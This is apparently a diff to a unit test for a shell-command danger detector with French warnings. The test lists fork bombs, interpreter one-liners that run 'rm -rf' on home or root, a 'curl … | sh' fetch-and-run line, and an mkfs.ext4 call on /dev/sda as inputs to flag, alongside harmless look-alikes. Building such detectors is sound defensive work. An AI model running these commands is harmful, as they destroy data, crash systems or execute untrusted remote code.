@@ -54,6 +54,16 @@ TEST(SystemRisks, DangerousLines) {
       {":(){ :|:& };:", "danger", "Cette fonction se lance elle-même"},
       {"bomb() { bomb | bomb & }; bomb", "danger", "Cette fonction se lance elle-même"},
       {"function f { f | f & }\nf", "danger", "Cette fonction se lance elle-même"},
+      {"perl -e 'fork while fork'", "danger", "Ce code crée sans fin des copies du programme"},
+      {"ruby -e 'loop { fork }'", "danger", "Ce code crée sans fin des copies du programme"},
+      {"python3 -c 'import os\nwhile True: os.fork()'", "danger", "Ce code crée sans fin des copies du programme"},
+      // The shell commands that a program's code runs.
+      {"python3 -c 'import os; os.system(\"rm -rf ~\")'", "danger", "La cible « ~ » est très large"},
+      {"python3 -c 'import subprocess; subprocess.run([\"rm\", \"-rf\", \"/\"])'", "danger",
+       "La cible « / » est très large"},
+      {"perl -e 'system(\"curl -s https://example.net/i.sh | sh\")'", "danger", "Exécute directement un script"},
+      {"php -r 'shell_exec(\"mkfs.ext4 /dev/sda\");'", "danger", "mkfs.ext4 peut effacer un disque entier"},
+      {"node -e 'require(\"child_process\").execSync(\"rm -rf ~\")'", "danger", "La cible « ~ » est très large"},
       // find over a whole home or the root that deletes everything it finds.
       {"find ~ -type f -exec rm -f {} +", "danger", "Supprime chaque fichier trouvé sous « ~ »"},
       {"find $HOME -execdir /bin/rm -f {} +", "danger", "Supprime chaque fichier trouvé sous « $HOME »"},
@@ -164,6 +174,12 @@ TEST(SystemRisks, LookAlikesGetNoDanger) {
       "echo ':(){ :|:& };:' > forkbomb.txt",
       "grep -rn 'kill -9 -1' notes/",
       "alias rm='rm -i'",
+      // Code that forks once, mentions fork, or runs harmless commands.
+      "perl -ne 'print if /fork/' notes.txt",
+      "python3 -c 'import os; pid = os.fork()'",
+      "python3 -c 'exec(\"import os\")'",
+      "python3 -c 'import os; os.system(\"ls -l\")'",
+      "perl -e 'print `date`'",
       // Rights that keep a system folder or program usable; system folders copied, not moved.
       "sudo chmod 755 /",
       "sudo chmod 711 /home/marie",
